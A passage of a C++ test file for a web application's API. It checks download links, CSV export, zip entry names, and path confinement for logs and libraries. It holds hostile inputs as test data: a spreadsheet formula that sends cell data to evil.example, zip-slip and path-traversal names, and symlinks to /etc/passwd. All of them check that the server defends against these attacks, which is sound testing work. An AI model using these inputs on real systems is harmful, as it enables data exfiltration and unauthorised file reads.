  const std::string host = "Host: 127.0.0.1:" + std::to_string(port) + "\r\n";
  for (const auto& c : cases) {
    // The HEAD kept alive, then a small GET that closes: its reply must follow the head.
    const int fd = connect_loopback(port);
    // Both requests are sent at once on one connection. Whatever follows the first head must be
    // the second reply's status line; a stray body byte would stand in its place. The second
    // request asks for the connection to be closed, which ends the read loop below.
    send_all(fd, "HEAD " + c.target + " HTTP/1.1\r\n" + host + jo_cookie + "\r\n\r\n" +
                     "GET /api/app/containers/types HTTP/1.1\r\n" + host + jo_cookie + "\r\nConnection: close\r\n\r\n");
    std::string in;
    char buf[8192];
    for (ssize_t n; (n = recv_some(fd, buf, sizeof buf)) > 0;) in.append(buf, static_cast<std::size_t>(n));
    ::close(fd);
    const auto end = in.find("\r\n\r\n");
    ASSERT_NE(end, std::string::npos) << c.what << ": no reply to the HEAD: " << in;
    // Keeps the line break of the last header, so that every header stands between two line breaks
    // and the lookup below works for the last one as for the others.
    const std::string head = in.substr(0, end + 2);
    const auto header = [&head](std::string name) {
      // Searching for the line break, the name and the colon together keeps a name from matching
      // inside another header or a value. The value runs to the next line break, sought from two
      // characters on so that the leading one is not found again.
      name = "\r\n" + name + ": ";
      const auto at = head.find(name);
      return at == std::string::npos ? std::string() : head.substr(at + name.size(), head.find("\r\n", at + 2) - at - name.size());
    };
    EXPECT_TRUE(head.starts_with("HTTP/1.1 200 OK\r\n")) << c.what << ": " << head;
    EXPECT_TRUE(in.substr(end + 4).starts_with("HTTP/1.1 200 OK\r\n"))
        << c.what << ": the HEAD's reply had a body: " << in.substr(end + 4, 200);
    // Sent after the HEAD on purpose: for the two download links, a 200 here proves that the HEAD
    // left the key unspent.
    const auto get_reply = get(c.target, jo_cookie);
    EXPECT_EQ(get_reply.status, 200u) << c.what << ": the GET after the HEAD: " << get_reply.body.substr(0, 200);
    EXPECT_FALSE(get_reply.body.empty()) << c.what;
    EXPECT_EQ(header("Content-Type"), get_reply.header("content-type")) << c.what;
    EXPECT_EQ(header("Content-Disposition"), get_reply.header("content-disposition")) << c.what;
    // A reply has either a length or chunks, so one of these two headers is missing from it. The
    // lookup above gives an empty string for a missing header, and comparing both shows that the
    // HEAD announces the same framing as the GET.
    EXPECT_EQ(header("Content-Length"), get_reply.header("content-length")) << c.what;
    EXPECT_EQ(header("Transfer-Encoding"), get_reply.header("transfer-encoding")) << c.what;
    if (c.one_use) {
      EXPECT_EQ(get(c.target, jo_cookie).status, 400u) << c.what << ": the GET spent the key";
    }
  }
}

// Walks through the batch route: how links are made and spent, what one id, several ids and no ids
// download, and what a deletion reports. Making a link does not check the rows; that happens when
// it is followed.
TEST_F(ModelsApi, BatchLinksAndDownloads) {
  ASSERT_NE(port, 0);
  for (auto name : {"Flow A", "Flow B"}) post(users(jo, "/setups/save"), jo_cookie, std::string(R"({"force":0,"name":")") + name + "\"}");
  post(users(jo, "/setups/save"), jo_cookie, R"({"force":0})");
  const auto a = scalar("SELECT id FROM setup WHERE name = 'Flow A'");
  const auto nameless = scalar("SELECT id FROM setup WHERE name IS NULL");
  const std::string path = "/api/users/" + std::to_string(jo) + "/setups";

  // The reply has the same keys for each batch method, so the members that belong to deletion are
  // null here instead of absent.
  auto reply = post(path + "/batch", jo_cookie, R"({"method":"download","ids":[)" + std::to_string(a) + "]}");
  EXPECT_EQ(at(reply.body, {"data", "deleted"}), "null") << reply.body;
  EXPECT_EQ(at(reply.body, {"data", "refresh_url"}), "null");
  EXPECT_EQ(at(reply.body, {"data", "paths"}), "null");
  const auto link = link_for(path, jo_cookie, R"({"method":"download","ids":[)" + std::to_string(a) + "]}");
  auto file = follow(link, jo_cookie);
  EXPECT_EQ(file.status, 200u);
  EXPECT_EQ(file.header("content-type"), "application/text");
  EXPECT_EQ(file.header("content-encoding"), "identity");
  // The file is named after the row, with the kind as its extension.
  EXPECT_EQ(file.header("content-disposition"), R"(attachment; filename="Flow A.setup")");
  EXPECT_EQ(at(file.body, {"name"}), R"("Flow A")") << file.body;
  // The key was spent by the first GET, so the same link answers code 5 with status 400.
  auto again = follow(link, jo_cookie);
  EXPECT_EQ(again.status, 400u);
  EXPECT_EQ(again.body, R"({"error":{"code":5,"message":null},"status":"error"})");
  // Another account's key-less request, or the key of another's row, gives nothing.
  EXPECT_EQ(code_of(follow(link_for(path, jo_cookie, R"({"method":"download","ids":[1,2],"paths":[]})"), jo_cookie)), 5);
  // kim may make a link on their own path for an id that is jo's. The row is looked up among kim's
  // own when the link is followed, so the download fails as for a missing row.
  auto foreign = follow(link_for(users(kim, "/setups"), kim_cookie, R"({"method":"download","ids":[)" + std::to_string(a) + "]}"), kim_cookie);
  EXPECT_EQ(foreign.status, 500u);
  EXPECT_EQ(foreign.body, R"x({"message":"Generic(\"error downloading Setups\")","status":"error"})x");

  // More than one id makes an archive, even though 99 has no row here: one missing row does not
  // fail the whole download as it does when asked for alone.
  auto zip = follow(link_for(path, jo_cookie, R"({"method":"download","ids":[)" + std::to_string(a) + "," +
                                                  std::to_string(nameless) + ",99]}"),
                    jo_cookie);
  EXPECT_EQ(zip.header("content-disposition"), R"(attachment; filename="setups.zip")");
  const auto entries = read_zip(root, zip.body);
  EXPECT_NE(entries.find("Flow A.setup|0|0o100644|{\"id\":" + std::to_string(a)), std::string::npos) << entries;
  // A row without a name still needs a file name, made from the kind and a number.
  EXPECT_NE(entries.find("setup1.setup|0|0o100644|"), std::string::npos) << entries;
  auto empty = follow(link_for(path, jo_cookie, R"({"method":"download","ids":[]})"), jo_cookie);
  EXPECT_EQ(read_zip(root, empty.body), "");
  // A zip without entries consists of its end record, which takes 22 bytes.
  EXPECT_EQ(empty.body.size(), 22u) << "an archive without entries";

  // The lab owns no saved rows: any number of ids but one gives an empty archive, one
  // id a missing row.
  const std::string ids[] = {"[]", "[" + std::to_string(a) + "," + std::to_string(nameless) + "]"};
  for (const char* kind : {"setups", "layouts", "recipes"}) {
    const std::string lab = std::string("/api/users/L/") + kind;
    for (const auto& selection : ids) {
      auto lab_zip = follow(link_for(lab, jo_cookie, R"({"method":"download","ids":)" + selection + "}"), jo_cookie);
      EXPECT_EQ(lab_zip.status, 200u) << kind << " " << selection << ": " << lab_zip.body;
      EXPECT_EQ(lab_zip.header("content-disposition"), std::string(R"(attachment; filename=")") + kind + R"(.zip")")
          << kind << " " << selection;
      EXPECT_EQ(lab_zip.body.size(), 22u) << kind << " " << selection << ": an archive without entries";
    }
    auto lab_one = follow(link_for(lab, jo_cookie, R"({"method":"download","ids":[)" + std::to_string(a) + "]}"), jo_cookie);
    EXPECT_EQ(lab_one.status, 500u) << kind << ": " << lab_one.body;
  }

  // Deletion: only the account's rows; all six keys.
  auto del = post(path + "/batch", jo_cookie, R"({"method":"delete","ids":[)" + std::to_string(a) + R"(,99]})");
  // The count tells how many rows went, here 1, while ids repeats the request, including 99 that
  // matched nothing. All six members are present, the unused ones as null.
  EXPECT_EQ(del.body, R"({"data":{"deleted":true,"deleted_count":1,"refresh_url":null,"link":null,"ids":[)" +
                          std::to_string(a) + R"(,99],"paths":null},"message":"successfully deleted user setups","status":"success"})");
  EXPECT_EQ(code_of(post(path + "/batch", jo_cookie, R"({"ids":[1]})")), 65535);
  // Method names are matched with their case, so Delete is as unknown as any other word. The next
  // line shows that all does not stand in for a list of ids.
  EXPECT_EQ(code_of(post(path + "/batch", jo_cookie, R"({"method":"Delete","ids":[1]})")), 7);
  EXPECT_EQ(code_of(post(path + "/batch", jo_cookie, R"({"method":"delete","all":true})")), 7);
  EXPECT_EQ(code_of(post("/api/users/L/setups/batch", jo_cookie, R"({"method":"delete","ids":[1]})")), 5);
  EXPECT_EQ(code_of(post(users(jo, "/info/batch"), jo_cookie, R"({"method":"download"})")), 7);

  // The log CSV: every event without a key; a system event has no user name.
  exec("INSERT INTO log_event (kind, event, detail, timestamp, user_id) VALUES (1, 'boot', 'a, \"b\"', '2024-01-02T03:04:05Z', NULL)");
  auto csv = get("/api/users/L/logs/download", admin_cookie);
  EXPECT_EQ(csv.header("content-disposition"), R"(attachment; filename="log_events.csv")");
  EXPECT_TRUE(csv.body.starts_with("timestamp,event,username,detail\n")) << csv.body;
  // The detail holds a comma and quotes, so the field is quoted and its quotes are doubled: a, "b"
  // becomes "a, ""b""". The user's column stays empty between its two commas.
  EXPECT_NE(csv.body.find("2024-01-02T03:04:05Z,boot,,\"a, \"\"b\"\"\"\n"), std::string::npos) << csv.body;
}

// The audit-log CSV shows what users wrote as text: a field of a name, an event or a
// detail that a spreadsheet would run as a formula gets a leading apostrophe.
TEST_F(ModelsApi, TheLogCsvKeepsFormulasAsText) {
  ASSERT_NE(port, 0);
  for (const char* name : {R"(=HYPERLINK("http://evil.example/?"&A1,"open"))", "+1+1", "@SUM(1)", "plain-name"})
    exec(std::string("INSERT INTO user (username, locked, role) VALUES ('") + name + "', 0, 1)");
  // event and detail are pieces of SQL, not plain text. That lets a caller pass char(9) || 'tab'
  // to get a real tab into the row. The second is a single digit and gives each event its own
  // timestamp.
  const auto row = [&](const std::string& user, const std::string& event, const std::string& detail, int second) {
    exec("INSERT INTO log_event (kind, event, detail, timestamp, user_id) VALUES (1, " + event + ", " + detail +
         ", '2024-01-02T03:04:0" + std::to_string(second) + "Z', " + std::to_string(id_of(user)) + ")");
  };
  row(R"(=HYPERLINK("http://evil.example/?"&A1,"open"))", "'login'", "'ok'", 1);
  row("+1+1", "'@SUM(1)'", "'-2+3'", 2);
  row("@SUM(1)", "'x'", "char(9) || 'tab'", 3);
  row("plain-name", "'a-b'", "char(13) || 'cr'", 4);
  auto csv = get("/api/users/L/logs/download", admin_cookie);
  ASSERT_EQ(csv.status, 200u) << csv.body;
  struct Case {
    const char* what;
    // The whole line is compared with its line break, so the order of the columns and the quoting
    // are checked too. The apostrophe goes inside the quotes when a field needs them, as for a
    // name with commas. A carriage return at the start makes the field quoted, a tab does not.
    std::string line;
  } cases[] = {
      {"a formula in a name, quoted for its commas",
       "2024-01-02T03:04:01Z,login,\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"open\"\")\",ok\n"},
      {"+, @ and - at the start", "2024-01-02T03:04:02Z,'@SUM(1),'+1+1,'-2+3\n"},
      {"a tab at the start", "2024-01-02T03:04:03Z,x,'@SUM(1),'\ttab\n"},
      {"a carriage return at the start; a - inside is left", "2024-01-02T03:04:04Z,a-b,plain-name,\"'\rcr\"\n"},
  };
  for (const auto& c : cases) EXPECT_NE(csv.body.find(c.line), std::string::npos) << c.what << ":\n" << csv.body;
}

// A download archive holds plain file names, each once, however the rows are named: no
// entry reaches outside the folder it is extracted to.
// A saved model's documents go out from the row in pieces when stored in the writer's
// form, else the row is read whole: either way the reply is the same, byte for byte, and
// so are its headers (a Content-Length, not chunks, for the row and its single download).
TEST_F(ModelsApi, StoredDocumentsAreSentAsTheRowReadWhole) {
  ASSERT_NE(port, 0);
  const std::string blob(300'000, 'q');
  const std::string compact = R"({"a":[1,2.5,"x\n\u0001é"],"blob":")" + blob + R"(","z":{"k":null}})";
  // The same document with spaces: not the writer's form, so read whole.
  const std::string loose = R"({ "a": [1, 2.5, "x\n\u0001é"], "blob": ")" + blob + R"(", "z": {"k": null} })";
  struct Case {
    const char* table;
    const char* models;
    const char* columns;  // the documents set, in order
  } cases[] = {
      {"setup", "/setups", "setup, sandbox_data"},
      {"layout", "/layouts", "layout"},
      {"recipe", "/recipes", "setup, layout"},
  };
  for (const auto& c : cases) {
    const std::string table = c.table;
    const auto set = [&](const std::string& text) {
      const std::string quoted = "'" + text + "'";
      std::string sets;
      // Splits the column list and builds the assignments. For "setup, sandbox_data" the comma is
      // at 5: the first pass writes setup = '...' and leaves sandbox_data, and the second finds no
      // comma, writes it and empties rest, which ends the loop. The document has no single quote,
      // so it can stand in the SQL as it is.
      for (std::string_view rest = c.columns; !rest.empty();) {
        const auto comma = rest.find(", ");
        sets += (sets.empty() ? "" : ", ") + std::string(rest.substr(0, comma)) + " = " + quoted;
        rest = comma == std::string_view::npos ? std::string_view() : rest.substr(comma + 2);
      }
      exec("UPDATE " + table + " SET " + sets + " WHERE name = 'stored " + table + "'");
    };
    exec("INSERT INTO " + table + " (name, description, timestamp, public, user_id) VALUES ('stored " + table +
         "', 'd', '2024-01-02T03:04:05+00:00', 0, " + std::to_string(jo) + ")");
    const auto id = std::to_string(scalar("SELECT id FROM " + table + " WHERE name = 'stored " + table + "'"));
    // A row without documents beside it, in the archive.
    const auto other = std::to_string(scalar("SELECT max(id) FROM " + table) + 1);
    exec("INSERT INTO " + table + " (name, public, user_id) VALUES ('other " + table + "', 0, " + std::to_string(jo) + ")");
    const std::string path = users(jo, c.models);
    // Fetches the three replies in the order of the names in what below. The links are made anew
    // on each call because a key works once.
    const auto replies = [&] {
      std::vector<HttpReply> out;
      out.push_back(get(path + "/" + id, jo_cookie));
      out.push_back(follow(link_for(path, jo_cookie, R"({"method":"download","ids":[)" + id + "]}"), jo_cookie));
      out.push_back(
          follow(link_for(path, jo_cookie, R"({"method":"download","ids":[)" + id + "," + other + "]}"), jo_cookie));
      return out;
    };
    set(compact);
    const auto in_pieces = replies();
    set(loose);
    // The row has the same id, name and other columns as before, so the stored form of its
    // documents is the one thing that differs between the two sets.
    const auto whole = replies();
    const char* what[] = {"the read", "the single download", "the archive"};
    for (std::size_t i = 0; i < 3; ++i) {
      EXPECT_EQ(in_pieces[i].status, 200u) << table << ", " << what[i] << ": " << in_pieces[i].body.substr(0, 200);
      EXPECT_TRUE(in_pieces[i].complete) << table << ", " << what[i];
      // The archive is left out of the byte comparison and is compared below by its entries.
      if (i < 2) {
        // EXPECT_TRUE with the two sizes is used because EXPECT_EQ would print both bodies, each
        // over 300,000 characters, on a failure.
        EXPECT_TRUE(in_pieces[i].body == whole[i].body)
            << table << ", " << what[i] << ": " << in_pieces[i].body.size() << " and " << whole[i].body.size() << " bytes";
        EXPECT_EQ(in_pieces[i].headers, whole[i].headers) << table << ", " << what[i];
        EXPECT_EQ(in_pieces[i].header("content-length"), std::to_string(in_pieces[i].body.size()))
            << table << ", " << what[i];
      }
    }
    // The compact text must be in the reply unchanged. Without this, both sets could be equal and
    // still both differ from the stored document.
    EXPECT_NE(in_pieces[0].body.find(compact), std::string::npos) << table << ": the document as stored";
    // The archive's entries are the rows as their single downloads give them.
    const auto entries = read_zip(root, in_pieces[2].body);
    EXPECT_TRUE(entries == read_zip(root, whole[2].body)) << table << ": " << entries.substr(0, 200);
    EXPECT_NE(entries.find(in_pieces[1].body), std::string::npos) << table << ": " << entries.substr(0, 200);
  }
}

// Saves rows whose names contain separators, dots or a number in brackets, downloads them as one
// archive and checks the entry names alone.
TEST_F(ModelsApi, DownloadEntriesArePlainUniqueFileNames) {
  ASSERT_NE(port, 0);
  for (std::string name : {"../../../../tmp/zipslip", "elsewhere/zipslip", R"(..\..\windows)", "/etc/cron.d/x", "..",
                           "zipslip (2)"})
    post(users(jo, "/setups/save"), jo_cookie, R"({"force":0,"name":)" + kit::to_json(name) + "}");
  // Collects the ids in the order of saving by stepping through the account's rows one offset at a
  // time. The check for a positive id stops the test when a name was not saved.
  std::string ids;
  for (int i = 1; i <= 6; ++i) {
    const auto id = scalar("SELECT id FROM setup WHERE user_id = " + std::to_string(jo) + " ORDER BY id LIMIT 1 OFFSET " +
                           std::to_string(i - 1));
    ASSERT_GT(id, 0) << "setup " << i << " saved";
    ids += (ids.empty() ? "" : ",") + std::to_string(id);
  }
  const std::string path = "/api/users/" + std::to_string(jo) + "/setups";
  auto zip = follow(link_for(path, jo_cookie, R"({"method":"download","ids":[)" + ids + "]}"), jo_cookie);
  const auto listing = read_zip(root, zip.body);
  std::vector<std::string> names;
  // Cuts each line at its first bar to get the name. The last line may lack a line break; eol is
  // then npos, the length runs to the end, and the loop breaks. The saved rows are one line of
  // JSON each, so one line is one entry.
  for (std::size_t at = 0; at < listing.size();) {
    const auto eol = listing.find('\n', at);
    const auto line = listing.substr(at, eol - at);
    names.push_back(line.substr(0, line.find('|')));
    if (eol == std::string::npos) break;
    at = eol + 1;
  }
  std::sort(names.begin(), names.end());
  // Only the last part of a path is left: ..\..\windows gives windows, and /etc/cron.d/x gives x.
  // The name .. leaves nothing before the extension. Three rows come to zipslip or zipslip (2),
  // and a number keeps them apart, also from the one that has a number in its own name. The names
  // are sorted because the order in the archive is not what is tested.
  EXPECT_EQ(names, (std::vector<std::string>{".setup", "windows.setup", "x.setup", "zipslip (2).setup",
                                             "zipslip (3).setup", "zipslip.setup"}))
      << listing;
}

// A download key is kept for an hour: it holds at most 10,000 ids or paths, and a longer
// selection gets the batch route's error envelope and no key.
TEST_F(ModelsApi, DownloadKeysHoldAtMostTenThousandEntries) {
  ASSERT_NE(port, 0);
  // Without this grant the recipe-log rows would be refused by the access rule before their number
  // of paths mattered.
  post(users(jo, "/permissions"), admin_cookie, R"({"permissions":{"can_download_recipe_logs":true}})");
  const auto ids = [](std::size_t n) {
    std::string list = "[";
    for (std::size_t i = 0; i < n; ++i) list += (i ? "," : "") + std::to_string(i + 1);
    return list + "]";
  };
  // Makes names such as "0.log" and "1.log". No such files exist, and the link is still given,
  // since the files are looked for when it is followed.
  const auto paths = [](std::size_t n) {
    std::string list = "[";
    for (std::size_t i = 0; i < n; ++i) list += (i ? ",\"" : "\"") + std::to_string(i) + ".log\"";
    return list + "]";
  };
  struct Case {
    std::string what, path, body;
    bool kept;
  } cases[] = {
      {"10,000 ids", "/setups", R"({"method":"download","ids":)" + ids(10'000) + "}", true},
      {"10,001 ids", "/setups", R"({"method":"download","ids":)" + ids(10'001) + "}", false},
      {"10,001 layout ids", "/layouts", R"({"method":"download","ids":)" + ids(10'001) + "}", false},
      {"10,000 paths", "/recipe_logs", R"({"method":"download","paths":)" + paths(10'000) + "}", true},
      {"10,001 paths", "/recipe_logs", R"({"method":"download","paths":)" + paths(10'001) + "}", false},
  };
  for (const auto& c : cases) {
    auto r = post(users(jo, c.path + "/batch"), jo_cookie, c.body);
    // Each limit is tried from both sides: 10,000 entries must give a link, and one more must give
    // none. The error text is compared whole because it names the limit.
    if (c.kept) {
      EXPECT_EQ(r.status, 200u) << c.what << ": " << r.body.substr(0, 300);
      EXPECT_NE(r.body.find("successfully generated download link"), std::string::npos) << c.what;
      continue;
    }
    EXPECT_EQ(r.status, 400u) << c.what;
    EXPECT_EQ(r.body, R"({"message":"error generating download link","error":{"code":5,"message":)"
                      R"("a download holds at most 10000 ids or paths"},"status":"error"})")
        << c.what;
  }
}

// A download that cannot be finished is broken off, never ended as if whole: here the
// second log of the archive is no text by the time its turn comes.
TEST_F(ModelsApi, ADownloadThatFailsMidwayBreaksOff) {
  ASSERT_NE(port, 0);
  const auto folder = root / "local" / "logs" / std::to_string(jo);
  write_file(folder / "a.log", std::string(200'000, 'a'));
  // 0xFF and 0xFE cannot occur in UTF-8, so this file is refused as text. The large file before it
  // comes first in the archive and is fine, so the failure comes after the download has begun.
  write_file(folder / "b.log", std::string("\xff\xfe not text"));
  post(users(jo, "/permissions"), admin_cookie, R"({"permissions":{"can_download_recipe_logs":true}})");
  const std::string selection = R"({"method":"download","paths":[")" + (folder / "a.log").string() + R"(",")" +
                                (folder / "b.log").string() + R"("]})";
  auto broken = follow(link_for(users(jo, "/recipe_logs"), jo_cookie, selection), jo_cookie);
  // Two outcomes count as broken off: no status arrived at all, or the body ended before its
  // announced end. A complete reply would mean that the client takes a partial archive for a whole
  // one.
  EXPECT_TRUE(broken.status == 0 || !broken.complete)
      << "status " << broken.status << ", " << broken.body.size() << " bytes, complete " << broken.complete;
  // The connection's end is the reply's: the server still answers.
  write_file(folder / "b.log", "text now");
  // A new link is needed because the first one's key is spent. The same selection now succeeds, as
  // the second file is text.
  auto whole = follow(link_for(users(jo, "/recipe_logs"), jo_cookie, selection), jo_cookie);
  EXPECT_EQ(whole.status, 200u);
  EXPECT_TRUE(whole.complete);
  EXPECT_EQ(read_zip(root, whole.body), "a.log|0|0o100644|" + std::string(200'000, 'a') + "\nb.log|0|0o100644|text now\n");
}

// Tries paths inside and outside the account's own log folder on the list, the read, the download
// and the deletion. Paths arrive as full file system paths from the client, so each route has to
// place them itself.
TEST_F(ModelsApi, RecipeLogsStayInTheirFolder) {
  ASSERT_NE(port, 0);
  const auto folder = root / "local" / "logs" / std::to_string(jo);
  for (int i = 0; i < 25; ++i) write_file(folder / ("run" + std::to_string(100 + i) + ".log"), "line " + std::to_string(i));
  write_file(root / "local" / "logs" / std::to_string(kim) / "secret.log", "kim's");
  stdfs::create_symlink("/etc/passwd", folder / "out.log");
  post(users(jo, "/permissions"), admin_cookie,
       R"({"permissions":{"can_download_recipe_logs":true,"can_delete_recipe_logs":true}})");

  auto list = get(users(jo, "/recipe_logs"), jo_cookie);
  EXPECT_EQ(at(list.body, {"data", "total_records"}), "25") << "links are not listed: " << list.body;
  EXPECT_EQ(at(list.body, {"data", "total_pages"}), "1") << "25 at 20 a page";
  auto missing = get("/api/users/" + std::to_string(admin) + "/recipe_logs", admin_cookie);
  EXPECT_EQ(missing.status, 500u) << "no folder: " << missing.body;

  const std::string inside = (folder / "run100.log").string();
  struct Case {
    // The path is judged by where it leads, not by how it is written: going up and back into the
    // same folder is served, while going up into kim's folder, through a link or to the folder
    // itself is refused.
    std::string path;
    bool served;
  } cases[] = {
      {inside, true},
      {(folder / ".." / std::to_string(jo) / "run101.log").string(), true},
      {"/etc/passwd", false},
      {(folder / "out.log").string(), false},
      {(folder / ".." / std::to_string(kim) / "secret.log").string(), false},
      {folder.string(), false},
  };
  for (const auto& c : cases) {
    auto r = get(users(jo, "/recipe_logs/log?path=" + c.path), jo_cookie);
    EXPECT_EQ(r.status, c.served ? 200u : 500u) << c.path << ": " << r.body;
    // root: stands at the start of the usual /etc/passwd, so finding it in a reply would mean the
    // file was read whatever the status says.
    EXPECT_EQ(r.body.find("root:"), std::string::npos) << c.path;
  }
  const auto link = link_for(users(jo, "/recipe_logs"), jo_cookie, R"({"method":"download","paths":[")" + inside + R"("]})");
  auto one = follow(link, jo_cookie);
  EXPECT_EQ(one.body, "line 0");
  EXPECT_EQ(one.header("content-disposition"), R"(attachment; filename="run100.log")");
  // The link is made without looking at the path; the refusal comes when it is followed.
  auto out = follow(link_for(users(jo, "/recipe_logs"), jo_cookie, R"({"method":"download","paths":["/etc/passwd"]})"), jo_cookie);
  EXPECT_EQ(out.body, R"x({"message":"Generic(\"error downloading RecipeLogs\")","status":"error"})x");
  auto two = follow(link_for(users(jo, "/recipe_logs"), jo_cookie,
                             R"({"method":"download","paths":[")" + inside + R"(",")" + (folder / "run101.log").string() + R"("]})"),
                    jo_cookie);
  EXPECT_EQ(read_zip(root, two.body), "run100.log|0|0o100644|line 0\nrun101.log|0|0o100644|line 1\n");

  auto del = post(users(jo, "/recipe_logs/batch"), jo_cookie,
                  R"({"method":"delete","paths":[")" + inside + R"(","/etc/passwd"]})");
  EXPECT_EQ(del.status, 400u) << del.body;
  EXPECT_EQ(code_of(del), 2);
  EXPECT_FALSE(stdfs::exists(inside)) << "removed before the failure";
  EXPECT_TRUE(stdfs::exists("/etc/passwd"));

  // A link is removed as the link, never what it leads to; a link outside the folder
  // is not the folder's to remove, even when it leads into it.
  const auto target = folder / "run102.log";
  stdfs::create_symlink(target, folder / "alias.log");
  stdfs::create_symlink(target, root / "outside.log");
  auto unlinked = post(users(jo, "/recipe_logs/batch"), jo_cookie,
                       R"({"method":"delete","paths":[")" + (folder / "alias.log").string() + R"("]})");
  // The count of 1 shows that the link was taken as an entry of its own. The file it points to
  // must keep its content.
  EXPECT_EQ(at(unlinked.body, {"data", "deleted_count"}), "1") << unlinked.body;
  EXPECT_FALSE(stdfs::is_symlink(folder / "alias.log")) << "the link is gone";
  EXPECT_EQ(read_file(target), "line 2") << "its target stays";
  // This link sits outside the folder but points to a file within it. Judging by the target would
  // let it through, so the refusal shows that the place of the link itself counts.
  auto outside = post(users(jo, "/recipe_logs/batch"), jo_cookie,
                      R"({"method":"delete","paths":[")" + (root / "outside.log").string() + R"("]})");
  EXPECT_EQ(code_of(outside), 2) << outside.body;
  EXPECT_TRUE(stdfs::is_symlink(root / "outside.log"));
  EXPECT_EQ(read_file(target), "line 2");
}

// A log is sent from its file in pieces, byte for byte the reply written whole: escapes
// and characters cut at a piece's end included; a file that is not UTF-8 is refused as
// before.
TEST_F(ModelsApi, ALogIsSentFromItsFileAsItsWholeReplyWouldBe) {
  ASSERT_NE(port, 0);
  post(users(jo, "/permissions"), admin_cookie, R"({"permissions":{"can_download_recipe_logs":true}})");
  const auto folder = root / "local" / "logs" / std::to_string(jo);
  // Three 64 KiB pieces and some: a three-byte character across each piece's end, quotes,
  // backslashes and control characters within.
  std::string text;
  while (text.size() < 3 * 65536 + 1000) {
    const std::size_t end = (text.size() / 65536 + 1) * 65536;
    if (end - text.size() == 1) text += "\xE2\x82\xAC";  // cut after its first byte
    else text += (text.size() % 7 == 0) ? "a \"quoted\" \\ line\t\x01\n" : "x";
  }
  write_file(folder / "big.log", text);
  // The bad byte lies at 70,000, past the first 65,536 bytes. A 500 for it means the file is
  // checked further than its first piece before the status goes out.
  write_file(folder / "bad.log", std::string(70000, 'y') + "\xFF");

  auto one = get(users(jo, "/recipe_logs/log?path=" + (folder / "big.log").string()), jo_cookie);
  ASSERT_EQ(one.status, 200u);
  // Rebuilds the route's answer by hand. The order in which the members are added is the order in
  // which they are written, so content must come before filename for the bytes to match.
  kit::Object data;
  data.emplace_back("content", kit::Value(text));
  data.emplace_back("filename", kit::Value("big.log"));
  kt_app_lib::web::response::JSONResponse<kit::Value> whole;
  whole.data = kit::Value(std::move(data));
  whole.message = "successfully fetched recipe log";
  auto written = kt_app_lib::web::request::render::json(200, whole);
  ASSERT_TRUE(written);
  EXPECT_TRUE(one.body == written->body) << "the reply written whole, " << one.body.size() << " against "
                                         << written->body.size() << " bytes";
  // The length is announced although the body is sent in pieces, so it has to count the escapes: a
  // quote is one byte in the file and two in the reply.
  EXPECT_EQ(one.header("content-length"), std::to_string(written->body.size()));

  auto bad = get(users(jo, "/recipe_logs/log?path=" + (folder / "bad.log").string()), jo_cookie);
  EXPECT_EQ(bad.status, 500u);
  EXPECT_NE(bad.body.find("stream did not contain valid UTF-8"), std::string::npos) << bad.body;

  const std::string big = (folder / "big.log").string();
  auto file = follow(link_for(users(jo, "/recipe_logs"), jo_cookie, R"({"method":"download","paths":[")" + big + R"("]})"),
                     jo_cookie);
  // A download gives the file's own bytes, without the JSON envelope and without escapes.
  EXPECT_TRUE(file.body == text) << file.body.size() << " bytes";
  write_file(folder / "two.log", "two");
  auto two = follow(link_for(users(jo, "/recipe_logs"), jo_cookie,
                             R"({"method":"download","paths":[")" + (folder / "two.log").string() + R"(",")" +
                                 (folder / "two.log").string() + R"("]})"),
                    jo_cookie);
  // The same path given twice makes two entries. The number goes before the extension, so the
  // second one is still a .log file.
  EXPECT_EQ(read_zip(root, two.body), "two.log|0|0o100644|two\ntwo (2).log|0|0o100644|two\n");
}

// Takes the library through upload, replacement, reading and deletion, with names and types that
// must be skipped.
TEST_F(ModelsApi, LibraryRoutes) {
  ASSERT_NE(port, 0);
  post(users(admin, "/permissions"), admin_cookie, R"({"permissions":{"can_modify_libraries":true}})");
  // Builds the header lines of one part. The type is a parameter because a part is judged by its
  // declared type as well as by its name.
  const auto part = [](const std::string& name, const std::string& type) {
    return "Content-Disposition: form-data; name=\"file\"; filename=\"" + name + "\"\r\nContent-Type: " + type;
  };
  // Of six parts two are written: plain text with a charset added, and a Python file in a
  // subfolder. Skipped are a .py file declared as HTML, a file without the .py extension, a name
  // that climbs out of the folder and an absolute one. A skipped part does not fail the form; it
  // is missing from the count.
  auto up = post_form("/api/system/libraries/upload", admin_cookie,
                      {{part("tools.py", "text/plain; charset=utf-8"), "x = 1\n"},
                       {part("pkg/mod.py", "text/x-python"), "y = 2\n"},
                       {part("page.py", "text/html"), "no"},
                       {part("notes.txt", "text/plain"), "no"},
                       {part("../escape.py", "text/plain"), "no"},
                       {part("/tmp/abs.py", "text/plain"), "no"}});
  EXPECT_EQ(up.body, R"({"message":"successfully uploaded library: wrote 2 files","status":"success"})");
  EXPECT_FALSE(stdfs::exists(root / "local" / "escape.py"));
  // application/octet-stream is taken for a .py file too. The new content is shorter in meaning
  // but equal in length, so the check that follows compares the text itself.
  post_form("/api/system/libraries/upload", admin_cookie, {{part("tools.py", "application/octet-stream"), "x = 3\n"}});
  const auto lib = root / "local" / "lib";
  EXPECT_EQ(read_file(lib / "tools.py"), "x = 3\n") << "replaced, not appended";

  auto tree = get("/api/system/libraries", jo_cookie);
  EXPECT_EQ(at(tree.body, {"message"}), R"("successfully fetched library")") << tree.body;
  auto file = get("/api/system/libraries/file?path=" + (lib / "pkg" / "mod.py").string(), jo_cookie);
  EXPECT_EQ(at(file.body, {"data"}), R"({"content":"y = 2\n","filename":"mod.py"})") << file.body;
  stdfs::create_symlink("/etc/passwd", lib / "link.py");
  // The link lies in the library under a fitting name, and its target is a readable file. It is
  // refused all the same, like the target asked for directly.
  EXPECT_EQ(get("/api/system/libraries/file?path=" + (lib / "link.py").string(), jo_cookie).status, 500u);
  EXPECT_EQ(get("/api/system/libraries/file?path=/etc/passwd", jo_cookie).status, 500u);

  auto none = post("/api/system/libraries/delete", admin_cookie, "{}");
  EXPECT_EQ(at(none.body, {"message"}), R"("no files specified")");
  auto listed = post("/api/system/libraries/delete", admin_cookie, R"({"paths":[")" + (lib / "pkg").string() + R"(","/etc/passwd"]})");
  // The message repeats the paths that were asked for, not those that were removed: /etc/passwd is
  // in it and still exists at the end of the test. A caller cannot tell from this text what was
  // deleted.
